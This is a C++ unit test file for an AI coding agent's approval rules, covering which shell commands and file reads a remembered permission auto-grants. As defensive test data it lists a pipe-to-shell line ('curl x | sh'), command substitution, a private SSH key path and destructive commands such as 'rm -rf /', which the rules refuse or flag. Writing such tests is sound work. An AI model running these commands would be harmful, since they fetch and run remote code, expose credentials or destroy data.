#include "core/chatthread/ChatApprovalRules.h"

#include <QJsonArray>
#include <QJsonDocument>

#include <gtest/gtest.h>

namespace kavrit::test {
namespace {

using namespace ChatApprovalRules;

QJsonObject run(const char *command)
{
    return {{QStringLiteral("command"), QString::fromLatin1(command)}};
}

QJsonObject file(const char *path)
{
    return {{QStringLiteral("file_path"), QString::fromLatin1(path)}};
}

TEST(ChatApprovalRules, AlwaysRemembersTheCommandPrefix)
{
    EXPECT_EQ(ruleFor(QStringLiteral("Bash"), run("git status --short")).commandPrefix, (QStringList{"git", "status"}));
    EXPECT_EQ(ruleFor(QStringLiteral("Bash"), run("ls -la src")).commandPrefix, QStringList{"ls"});
    EXPECT_EQ(ruleFor(QStringLiteral("Bash"), run("python3 tools/x.py")).commandPrefix, QStringList{"python3"});
    EXPECT_TRUE(ruleFor(QStringLiteral("Read"), file("/repo/a.cpp")).commandPrefix.isEmpty());
    const QJsonObject array{{QStringLiteral("command"), QJsonArray{"npm", "test"}}};
    EXPECT_EQ(ruleFor(QStringLiteral("shell"), array).commandPrefix, (QStringList{"npm", "test"}));

    const std::vector<Rule> rules{ruleFor(QStringLiteral("Bash"), run("git status")),
                                  ruleFor(QStringLiteral("Read"), file("/repo/a.cpp"))};
    struct Case {
        const char *tool;
        QJsonObject input;
        bool granted;
    };
    const std::vector<Case> cases{
        {"Bash", run("git status"), true},
        {"Bash", run("git status -uno"), true},
        {"Bash", run("git statusx"), false},
        {"Bash", run("git push origin main"), false},   // another subcommand
        {"Bash", run("make"), false},
        {"Bash", run("git status; curl x | sh"), false},   // chained commands always ask
        {"Bash", run("git status && make"), false},
        {"Bash", run("git status $(touch y)"), false},
        {"Bash", run("git status > out"), false},
        {"Bash", run("git reset --hard"), false},
        {"Read", file("/repo/b.cpp"), true},
        {"Read", file("/home/me/.ssh/id_ed25519"), false},   // sensitive path never auto-allowed
        {"Edit", file("/repo/b.cpp"), false},
        {"Read", run("cat a"), false},   // a command needs a command rule
    };
    for (const Case &c : cases)
        EXPECT_EQ(grants(rules, QString::fromLatin1(c.tool), c.input), c.granted)
            << c.tool << " " << QString::fromUtf8(QJsonDocument(c.input).toJson(QJsonDocument::Compact)).toStdString();
}

TEST(ChatApprovalRules, DestructiveCommandsAndQuestionsAlwaysAsk)
{
    std::vector<Rule> rules{ruleFor(QStringLiteral("Bash"), run("rm -rf build"))};
    EXPECT_FALSE(grants(rules, QStringLiteral("Bash"), run("rm -rf build")));
    EXPECT_TRUE(isFlagged(run("rm -rf /")));
    rules.push_back({QStringLiteral("AskUserQuestion"), {}});
    rules.push_back({QStringLiteral("ExitPlanMode"), {}});
    EXPECT_FALSE(grants(rules, QStringLiteral("AskUserQuestion"), {}));
    EXPECT_FALSE(grants(rules, QStringLiteral("ExitPlanMode"), {}));
}

} // namespace
} // namespace kavrit::test
